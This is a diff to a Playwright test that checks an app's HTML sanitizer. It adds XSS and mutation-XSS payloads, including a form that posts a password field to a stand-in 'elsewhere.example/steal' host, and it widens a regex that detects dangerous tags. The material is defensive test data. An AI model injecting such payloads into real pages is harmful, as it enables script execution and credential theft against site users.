@@ -250,6 +250,11 @@ test.describe('account', () => {
       '<div id="box" onclick="window.__pwned = \'click\'">框</div>',
       '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
       '<svg><script>window.__pwned = "svg"</script><animate onbegin="window.__pwned=\'svg2\'" attributeName="x" dur="1s"/></svg>',
+      '<style>body { display: none !important }</style>',
+      '<form id="f" action="https://elsewhere.example/steal"><input id="pw" name="pw"><textarea></textarea><select><option>1</option></select><button id="send">发送</button></form>',
+      '<object data="x.swf"></object><embed src="x.swf">',
+      '<p id="styled" style="color: rgb(200, 0, 0); position: fixed; bottom: 0; right: 0; margin: 0; width: 60px; height: 20px">红字</p>',
+      // Last: its unclosed markup takes in whatever follows.
       '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
     ].join('')
     await page.evaluate((html) => {
@@ -268,7 +273,12 @@ test.describe('account', () => {
       await page.waitForTimeout(300)
       expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
       const html = await body.innerHTML()
-      expect(html).not.toMatch(/<script|onerror|onclick|onbegin|javascript:|<iframe/i)
+      expect(html).not.toMatch(/<script|onerror|onclick|onbegin|javascript:|<iframe|<style|<form|<input|<button|<textarea|<select|<object|<embed/i)
+      // The app stays shown; rich text keeps its inline style but cannot cover the app.
+      await expect(page.locator('body')).toBeVisible()
+      await expect(body.locator('#styled')).toHaveCSS('color', 'rgb(200, 0, 0)')
+      const [box, block] = await Promise.all([body.locator('#styled').boundingBox(), body.boundingBox()])
+      expect(box!.y + box!.height).toBeLessThanOrEqual(block!.y + block!.height + 1)
       await page.getByTestId('titlebar-back').last().click()
     }
   })
